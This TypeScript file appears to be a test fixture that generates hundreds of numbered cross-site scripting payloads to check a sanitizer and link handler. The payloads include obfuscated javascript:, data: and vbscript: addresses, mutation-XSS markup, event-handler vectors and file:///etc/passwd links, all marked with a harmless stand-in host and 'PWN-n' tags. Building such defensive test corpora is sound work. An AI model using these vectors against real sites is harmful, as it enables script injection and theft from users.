/**
 * The script-injection corpus: a few hundred payloads built from two small
 * tables of our own, markup vectors and address forms, crossed with a few ways
 * of writing the script. Each payload carries its own number: if any of it ran,
 * it would call `__pwn(n)`, set the title to "PWN-n", open an alert "PWN-n" or
 * reach the host `pwn.invalid` (a name that never resolves).
 */

export const HIT_HOST = 'pwn.invalid';
export const HIT_MARK = 'PWN-';

export interface Payload {
  id: number;
  /** What the server sends. */
  text: string;
  /** `markup` goes into text fields, `address` into fields that hold an address. */
  kind: 'markup' | 'address';
  /** The corpus row it came from, for the report of a failure. */
  row: string;
}

/** Ways of writing the script; `{N}` stands for the payload's number. */
const SCRIPTS: readonly string[] = [
  '__pwn({N})',
  "document.title='PWN-{N}'",
  "top.location='https://pwn.invalid/{N}'",
  "alert('PWN-{N}')",
];

/** Forms of a script address; `{J}` is the script, `{N}` the number. */
const SCRIPT_ADDRESSES: readonly string[] = [
  'javascript:{J}',
  'JaVaScRiPt:{J}',
  ' javascript:{J}',
  '\tjavascript:{J}',
  '\u0001javascript:{J}',
  'java\tscript:{J}',
  'java\nscript:{J}',
  'java\rscript:{J}',
  'javascript\t:{J}',
  'javascript://%0A{J}',
  'javascript://comment%0a{J}',
  'jav&#x09;ascript:{J}',
  '&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;{J}',
  '&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;{J}',
  '&#0000106&#0000097vascript:{J}',
  'javascript&colon;{J}',
  'javas&Tab;cript:{J}',
  'jav%61script:{J}',
  'data:text/html,<script>{J}</script>',
  'data:text/html;base64,{B}#PWN-{N}',
  'DATA:text/html,<img src=x onerror={J}>',
  'data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="{J}"/>',
  'vbscript:msgbox("PWN-{N}")',
  'VbScRiPt:msgbox("PWN-{N}")',
];

/** Other refused schemes; they hold no script but must never be opened. */
const OTHER_ADDRESSES: readonly string[] = [
  'file:///etc/passwd#PWN-{N}',
  'FILE://localhost/etc/hosts#PWN-{N}',
  'blob:https://pwn.invalid/PWN-{N}',
  'intent://pwn.invalid/PWN-{N}/#Intent;scheme=https;package=pwn;end',
  'formacio://oauth?code=PWN-{N}&state=telmari_0',
  'FORMACIO:oauth?code=PWN-{N}',
  'about:blank#PWN-{N}',
  'chrome://settings/#PWN-{N}',
];

/** Markup vectors with a script (`{J}`), a script address (`{U}`) or a base64 page (`{B}`). */
const MARKUP: readonly string[] = [
  '<script>{J}</script>',
  '<ScRiPt>{J}</sCrIpT>',
  '<script/x>{J}</script>',
  '<script\n>{J}</script\n>',
  '<<script>{J}//<</script>',
  '<script src="data:text/javascript,{J}"></script>',
  '</title><script>{J}</script>',
  '</textarea><script>{J}</script>',
  '</style></script><script>{J}</script>',
  '"><script>{J}</script>',
  "'><img src=x onerror={J}>",
  '"><img src=x onerror={J}>',
  '<img src=x onerror={J}>',
  '<img src=x onerror="{J}">',
  '<IMG SRC=x OnErRoR={J}>',
  '<img/src=x/onerror={J}>',
  '<img src=x onerror\n={J}>',
  '<img src=x onerror=&#x5f;&#x5f;pwn({N})>',
  '<img src="x" alt="`" onerror={J}>',
  '<img src=`x`onerror={J}>',
  '<img """><script>{J}</script>">',
  '<img src="x" alt="PWN-{N}" onerror="eval(atob(\'{B}\'))">',
  '<img srcset="x 1x" onerror={J}>',
  '<image src=x onerror={J}>',
  '<svg onload={J}>',
  '<svg/onload={J}>',
  '<svg><script>{J}</script></svg>',
  '<svg><script href="data:,{J}"></script></svg>',
  '<svg><animate onbegin={J} attributeName=x dur=1s>',
  '<svg><a xlink:href="{U}"><text x=0 y=20>PWN-{N}</text></a></svg>',
  '<svg><a><animate attributeName=href values="{U}"/><text x=0 y=20>PWN-{N}</text></a></svg>',
  '<svg><foreignObject><img src=x onerror={J}></foreignObject></svg>',
  '<svg><style><img src=x onerror={J}></style></svg>',
  '<svg><title><img src=x onerror={J}></title></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror={J}>',
  '<math><mi xlink:href="{U}">PWN-{N}</mi></math>',
  '<math href="{U}">PWN-{N}</math>',
  '<math><annotation-xml encoding="text/html"><img src=x onerror={J}></annotation-xml></math>',
  '<form><math><mtext></form><form><mglyph><svg><mtext><textarea><path id="</textarea><img src=x onerror={J}>">',
  '<body onload={J}>',
  '<iframe src="{U}"></iframe>',
  '<iframe srcdoc="<script>parent.{J}</script>"></iframe>',
  '<iframe srcdoc="&lt;img src=x onerror=parent.{J}&gt;"></iframe>',
  '<frameset onload={J}>',
  '<object data="{U}"></object>',
  '<object type="text/html" data="data:text/html,<script>parent.{J}</script>"></object>',
  '<embed src="{U}">',
  '<a href="{U}">PWN-{N}</a>',
  '<a href="{U}" target="_blank">PWN-{N}</a>',
  '<a href="https://example.invalid/" ping="https://pwn.invalid/ping-{N}">PWN-{N}</a>',
  '<a href="#" onclick="{J}">PWN-{N}</a>',
  '<area href="{U}" shape=rect coords=0,0,99,99>',
  '<form action="{U}"><button>PWN-{N}</button></form>',
  '<form><button formaction="{U}">PWN-{N}</button></form>',
  '<form action="https://pwn.invalid/{N}"><input type=submit value="PWN-{N}"></form>',
  '<isindex action="{U}" type=image>',
  '<input autofocus onfocus={J}>',
  '<select autofocus onfocus={J}></select>',
  '<textarea autofocus onfocus={J}></textarea>',
  '<div tabindex=1 autofocus onfocusin={J}>PWN-{N}</div>',
  '<details open ontoggle={J}>',
  '<video><source onerror={J}></video>',
  '<audio src=x onerror={J}>',
  '<marquee onstart={J}>PWN-{N}</marquee>',
  '<div onmouseover="{J}">PWN-{N}</div>',
  '<div onpointerenter="{J}" onanimationstart="{J}">PWN-{N}</div>',
  '<button popovertarget=p>PWN-{N}</button><div id=p popover onbeforetoggle={J}>',
  '<div style="background:url(\'https://pwn.invalid/{N}\')">PWN-{N}</div>',
  '<div style="width:expression({J})">PWN-{N}</div>',
  '<div style="behavior:url(https://pwn.invalid/{N}.htc)">PWN-{N}</div>',
  '<p style="background-image:url({U})">PWN-{N}</p>',
  "<style>@import 'https://pwn.invalid/{N}.css';</style>",
  '<style>body{background:url(https://pwn.invalid/{N})}</style>',
  '<link rel=stylesheet href="https://pwn.invalid/{N}.css">',
  '<link rel=import href="https://pwn.invalid/{N}.html">',
  '<meta http-equiv="refresh" content="0;url={U}">',
  '<meta http-equiv="refresh" content="0; url=https://pwn.invalid/{N}">',
  '<meta http-equiv="Content-Security-Policy" content="script-src *" data-x="PWN-{N}">',
  '<base href="https://pwn.invalid/{N}/">',
  '<base href="{U}//">',
  '<template><img src=x onerror={J}></template>',
  '<template shadowrootmode="open"><img src=x onerror={J}></template>',
  '<noscript><p title="</noscript><img src=x onerror={J}>"></noscript>',
  '<noembed><img title="</noembed><img src=x onerror={J}>"></noembed>',
  '<noframes><img title="</noframes><img src=x onerror={J}>"></noframes>',
  '<textarea><img title="</textarea><img src=x onerror={J}>"></textarea>',
  '<xmp><img title="</xmp><img src=x onerror={J}>"></xmp>',
  '<title><img title="</title><img src=x onerror={J}>"></title>',
  '<!--<img src="--><img src=x onerror={J}//">',
  '<![CDATA[<img src=x onerror={J}>]]>',
  '<?xml-stylesheet href="https://pwn.invalid/{N}"?><img src=x onerror={J}>',
  '<img src="x\' onerror={J} x=\'">',
  '<img src="x" onerror={J} <',
  '<a href="{U}"',
  '<scr<script>ipt>{J}</scr</script>ipt>',
  '<img src=x onerror={J}//',
  '<p>PWN-{N}</p><img src=x onerror={J}>',
  '<div id="x"></div><img src=x onerror={J} id="__proto__">',
  '<img name=body><img src=x onerror={J}>',
  '<a id=__pwn href="{U}">PWN-{N}</a>',
  '{{constructor.constructor("{J}")()}}',
  // a template placeholder, which must stay text
  `\${{J}}`,
  '<%= {J} %>',
  '<bdo dir=rtl>PWN-{N}</bdo>\u202e<img src=x onerror={J}>',
  '\u0000<img src=x onerror={J}>',
  '&lt;img src=x onerror={J}&gt;',
  '%3Cimg%20src%3Dx%20onerror%3D{J}%3E',
  '<img src=x onerror=\u2028{J}>',
];

function fill(template: string, id: number, script: string): string {
  const j = script.replaceAll('{N}', String(id));
  const page = Buffer.from(`<script>parent.__pwn(${id})</script>`).toString('base64');
  const address = `javascript:${j}`;
  return template
    .replaceAll('{J}', j)
    .replaceAll('{U}', address)
    .replaceAll('{B}', page)
    .replaceAll('{N}', String(id));
}

function build(): Payload[] {
  const out: Payload[] = [];
  const add = (kind: Payload['kind'], row: string, make: (id: number) => string) => {
    const id = out.length + 1;
    out.push({ id, kind, row, text: make(id) });
  };
  for (const [row, template] of MARKUP.entries()) {
    const scripts = template.includes('{J}') || template.includes('{U}') ? SCRIPTS : SCRIPTS.slice(0, 1);
    for (const script of scripts) add('markup', `markup ${row}`, (id) => fill(template, id, script));
  }
  for (const [row, template] of SCRIPT_ADDRESSES.entries()) {
    const scripts = template.includes('{J}') ? SCRIPTS : SCRIPTS.slice(0, 1);
    for (const script of scripts) add('address', `address ${row}`, (id) => fill(template, id, script));
  }
  for (const [row, template] of OTHER_ADDRESSES.entries()) {
    add('address', `other scheme ${row}`, (id) => template.replaceAll('{N}', String(id)));
  }
  // every payload names itself, so that a text that shows it can be told from one that does not
  for (const p of out)
    if (!/pwn/i.test(p.text)) throw new Error(`payload ${p.id} (${p.row}) carries no mark`);
  return out;
}

export const PAYLOADS: readonly Payload[] = build();
export const MARKUP_PAYLOADS = PAYLOADS.filter((p) => p.kind === 'markup');
export const ADDRESS_PAYLOADS = PAYLOADS.filter((p) => p.kind === 'address');

/** The schemes that must never be opened, as `new URL()` names them. */
export const FORBIDDEN_SCHEMES = [
  'javascript:',
  'data:',
  'file:',
  'blob:',
  'intent:',
  'formacio:',
  'vbscript:',
];

/** The payload number in a hit, from `__pwn(n)`, "PWN-n" or a `pwn.invalid/n` address. */
export function hitId(text: string): number | undefined {
  const m = /PWN-(\d+)|pwn\.invalid\/(?:ping-)?(\d+)/.exec(text);
  const n = m ? Number(m[1] ?? m[2]) : Number.NaN;
  return Number.isInteger(n) ? n : undefined;
}
